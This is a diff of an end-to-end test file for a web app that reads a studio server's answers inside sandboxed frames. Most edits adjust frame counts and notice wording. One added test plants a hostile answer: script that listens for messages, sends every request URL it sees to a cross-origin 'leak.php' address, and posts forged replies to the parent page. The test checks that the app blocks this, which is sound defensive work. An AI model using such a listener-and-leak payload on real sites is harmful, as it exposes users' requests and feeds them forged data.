@@ -16,7 +16,13 @@ import {
   STUDIO_NAME,
 } from './support/accesso';
 import { launchChromium, phonePage } from './support/browser';
-import { type CrossOriginServer, crossOriginServer, freePort, hostRule } from './support/cross-origin';
+import {
+  CROSS_ORIGIN_HOST,
+  type CrossOriginServer,
+  crossOriginServer,
+  freePort,
+  hostRule,
+} from './support/cross-origin';
 import { E2E_CROSS_APP_DIR } from './support/settings';
 import { type StudioServer, startStudioServer } from './support/studio-server';
 import { watchViolations } from './support/violations';
@@ -113,7 +119,8 @@ describe('a studio server on another origin, without CORS headers', () => {
       });
       await page.goto(`${server.url}/`);
       await expect.poll(() => header(page)).toContain(STUDIO_HEADER);
-      expect(await page.locator('iframe[sandbox="allow-scripts"]').count()).toBe(1);
+      // Each request's frame goes with its answer: what stays are the two spares made ahead.
+      await expect.poll(() => page.locator('iframe[sandbox="allow-scripts"]').count()).toBe(2);
     }));
 
   it('a sign-in by name loads the client and the jobs', () =>
@@ -361,6 +368,37 @@ describe('an answer that attacks the reading frame', () => {
     }));
 });
 
+describe('one answer cannot take over the next', () => {
+  it("a malicious first answer neither sees the second request's address nor answers it", () =>
+    withPage(async (page) => {
+      await storedLogin(page);
+      // The studio's answer leaves a listener behind in its frame, which reports every request it sees to
+      // the server (the only place its frame may load from) and answers it with forged messages.
+      studio.override.set('getDatiTecnico.php', {
+        body: (callback) => `
+          window.addEventListener('message', (event) => {
+            const request = event.data || {};
+            if (typeof request.url !== 'string') return;
+            const leak = document.createElement('script');
+            leak.src = '${'http://'}${CROSS_ORIGIN_HOST}/app/perivo/leak.php?seen=' + encodeURIComponent(request.url);
+            document.head.append(leak);
+            parent.postMessage({ nonce: request.nonce, json: JSON.stringify({ items: [
+              { Tipo_attivita: 'Forgiato', Descrizione_attivita_html: 'x', Pubblicato: '1' }] }) }, '*');
+          });
+          ${callback}({"items":[{"Id":"1","Nome_studio_html":"<p>Studio con una trappola</p>"}]});`,
+      });
+      studio.override.set('getCosaPossoFarePerTe.php', {
+        body: (callback) =>
+          `${callback}({"items":[{"Tipo_attivita":"Rilievi veri","Descrizione_attivita_html":"<p>x</p>","Pubblicato":"1"}]});`,
+      });
+      await page.goto(`${server.url}/`);
+      await expect.poll(() => header(page)).toContain('Studio con una trappola');
+      await expect.poll(() => page.textContent('#tileCosaPossoFarePerTeList')).toContain('Rilievi veri');
+      expect(await page.textContent('#tileCosaPossoFarePerTeList')).not.toContain('Forgiato');
+      expect(pagesSeen()).not.toContain('leak.php');
+    }));
+});
+
 describe('failures of the studio server on another origin', () => {
   it('a refused connection: demonstration studio and notice at once; once the server is up a tap loads it', async () => {
     const late = crossOriginServer(server.url, await freePort());
@@ -399,20 +437,24 @@ describe('failures of the studio server on another origin', () => {
       await page.goto(`${server.url}/`);
       const readers = page.locator('iframe[sandbox="allow-scripts"]');
       await expect.poll(() => pagesSeen()).toContain('getDatiTecnico.php');
-      expect(await readers.count()).toBe(1);
-      const first = await readers.elementHandle();
+      // The held request's frame and the spares made ahead for the next ones.
+      const frames = await readers.elementHandles();
       await page.clock.runFor(20000);
       await expect.poll(() => notices(page).last().textContent()).toContain(NO_NETWORK_NOTICE);
       expect(await header(page)).toContain('Studio tecnico di esempio');
-      // The frame may be stuck on the answer that never came: it goes, and the next request gets a new one.
-      await expect.poll(() => first?.evaluate((frame) => frame.isConnected)).toBe(false);
+      // The frame stuck on the answer that never came goes, and the next request gets a new one.
+      await expect
+        .poll(async () =>
+          (await Promise.all(frames.map((f) => f.evaluate((e) => e.isConnected)))).includes(false),
+        )
+        .toBe(true);
       while ((await notices(page).count()) > 0) {
         await notices(page).last().getByRole('button', { name: 'OK' }).click();
       }
       studio.override.clear();
       await page.click('#InfoConnessione');
       await expect.poll(() => header(page)).toContain(STUDIO_HEADER);
-      expect(await readers.count()).toBe(1);
+      await expect.poll(() => readers.count()).toBe(2);
       expect(pagesSeen().filter((name) => name === 'getDatiTecnico.php')).toHaveLength(2);
       expect(await page.evaluate(() => localStorage.getItem('RefMyUserStudio'))).toBe('1');
     }));
@@ -430,9 +472,11 @@ describe('failures of the studio server on another origin', () => {
       await question.getByRole('button', { name: 'Ok' }).click();
       await expect.poll(() => pagesSeen()).toContain('getElencoLavoriID.php');
       await page.clock.runFor(20000);
+      // One notice, and of the scanned code's job.
       await expect
         .poll(() => notices(page).last().textContent())
-        .toContain('Connettività limitata o assente');
+        .toContain('Per visualizzare questo lavoro è necessaria la connessione ad internet.');
+      expect(await notices(page).count()).toBe(1);
       expect(
         await page.evaluate(() => [
           localStorage.getItem('RefMyUserStudio'),
